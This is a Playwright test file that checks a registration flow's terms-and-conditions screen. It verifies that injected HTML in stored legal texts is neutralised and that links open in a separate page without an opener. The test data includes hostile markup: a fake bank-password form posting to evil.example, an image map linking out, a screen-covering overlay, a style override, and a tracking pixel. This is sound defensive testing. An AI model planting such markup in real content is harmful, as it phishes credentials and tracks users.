import { expect, type Page, test } from '@playwright/test';
import { openWelcome, writeLegalTexts } from './support/accounts';
import { seedDemoData } from './support/emulators';

// Hosts a hostile legal text might reach; every request to them is recorded and answered locally.
const outside = ['evil.example', 'tracker.example', 'bocadia.example'];

/**
 * A piece of markup with the check that it did nothing. The list of reached addresses is shared by
 * the checks and keeps growing, so a check must pick out its own host.
 */
type Vector = Readonly<{
  name: string;
  html: string;
  check: (page: Page, reached: string[]) => Promise<void>;
}>;

const title = (page: Page) => page.getByRole('heading', { name: 'Términos y condiciones' });

/**
 * To add a case, use a host from the list above, or its requests are neither recorded nor answered
 * locally.
 */
const vectors: readonly Vector[] = [
  {
    name: 'a form never takes a password or sends the app elsewhere',
    html: '<form action="https://evil.example/steal" method="get"><input type="password" name="p" aria-label="Clave del banco"><button>Entrar</button></form>',
    // The labels are unique to this form, so a count of zero cannot be upset by the app's own
    // fields and buttons.
    check: async (page) => {
      await expect(page.getByRole('textbox', { name: 'Clave del banco' })).toHaveCount(0);
      await expect(page.getByRole('button', { name: 'Entrar' })).toHaveCount(0);
    },
  },
  {
    name: 'an image map area cannot navigate away',
    html: '<map name="m"><area shape="default" href="https://evil.example/area" alt="Zona"></map><img usemap="#m" src="https://evil.example/map.png" alt="">',
    check: async (page) => {
      await expect(page.locator('area, map')).toHaveCount(0);
    },
  },
  {
    name: 'an overlay cannot cover the screen',
    html: '<p style="position:fixed;inset:0;z-index:99999;background:#000;color:#fff">Ganaste un premio</p>',
    check: async (page) => {
      // Asks the browser which element is topmost at the centre of the title. The heading itself
      // or something inside it means the title is uncovered; anything else, or null for a point
      // outside the viewport, counts as covered.
      const covered = await title(page).evaluate((heading) => {
        const box = heading.getBoundingClientRect();
        const top = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
        return !(top && (heading === top || heading.contains(top)));
      });
      expect(covered).toBe(false);
    },
  },
  {
    name: 'a global style cannot restyle the app',
    html: '<style>h1, h2, header, nav { display: none !important } body { background: red !important }</style>',
    check: async (page) => {
      await expect(title(page)).toBeVisible();
      // The background is checked as well as the title, since the sample style sets both and one
      // rule could apply without the other.
      expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
        'rgb(255, 0, 0)',
      );
    },
  },
  {
    name: 'a tracking pixel never loads',
    html: '<p>Fin<img src="https://tracker.example/pixel.gif" width="1" height="1" alt=""></p>',
    check: async (_page, reached) => {
      expect(reached.filter((url) => url.includes('tracker.example'))).toEqual([]);
    },
  },
];

// The test writes over stored legal texts, so the demo data is seeded again, after a failed run
// too.
test.afterEach(async () => {
  await seedDemoData();
});

test('a hostile legal text is shown as text only, and its links open outside the app', async ({
  page,
  context,
}) => {
  const reached: string[] = [];
  // Set on the context and not on the page, so that the new page opened by the link is answered
  // here as well.
  await context.route(
    (url) => outside.includes(url.hostname),
    (route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 200, contentType: 'text/html', body: '<title>outside</title>' });
    },
  );
  // The link asks for the same window with _self, yet the last step expects it to open in a new
  // page.
  const link = '<p><a href="https://bocadia.example/privacidad" target="_self">Política en la web</a></p>';
  await writeLegalTexts(
    '<p>privacidad</p>',
    `<h2>Condiciones</h2>${vectors.map((v) => v.html).join('')}${link}`,
  );

  await openWelcome(page);
  await page.getByRole('button', { name: 'Registrarse', exact: true }).click();
  await page.getByRole('button', { name: 'Aceptar terminos y condiciones' }).click();
  await expect(page.getByRole('heading', { name: 'Condiciones', exact: true })).toBeVisible();
  // Kept to show at the end that neither the samples nor the link moved the app elsewhere.
  const appUrl = page.url();

  await test.step('the back arrow sits at the left edge, the title in the middle of the bar', async () => {
    // Measured once the page has finished sliding in.
    await expect(page.locator('[data-phase]').filter({ has: title(page) })).toHaveAttribute(
      'data-phase',
      'idle',
    );
    const width = page.viewportSize()!.width;
    const back = (await page.getByRole('button', { name: 'Volver' }).boundingBox())!;
    // The box of the title's text itself, not of its element.
    const text = await title(page).evaluate((heading) => {
      // A heading element can be wider than its words, so a range around its contents gives the
      // edges of the text.
      const range = document.createRange();
      range.selectNodeContents(heading);
      const box = range.getBoundingClientRect();
      return { left: box.left, right: box.right };
    });
    expect(back.x).toBeLessThan(16);
    // On a screen 390 px wide the middle is 195. Text from 100 to 291 has its middle at 195.5,
    // which is within the 2 px allowed.
    expect(Math.abs((text.left + text.right) / 2 - width / 2)).toBeLessThan(2);
    expect(back.x + back.width).toBeLessThanOrEqual(text.left);
  });

  for (const vector of vectors) {
    await test.step(vector.name, () => vector.check(page, reached));
  }
  // Has to come before the link step, because that click adds an address to the list on purpose.
  expect(reached).toEqual([]);

  await test.step('a link goes to the launcher: a new page without a handle on the app', async () => {
    // Listening starts before the click, or the new page could open unnoticed.
    const popup = context.waitForEvent('page');
    await page.getByRole('link', { name: 'Política en la web' }).click();
    const opened = await popup;
    await opened.waitForLoadState();
    expect(opened.url()).toBe('https://bocadia.example/privacidad');
    // With an opener, the outside page could steer the app's window to another address.
    expect(await opened.evaluate(() => window.opener === null)).toBe(true);
    expect(page.url()).toBe(appUrl);
    await expect(title(page)).toBeVisible();
  });
});
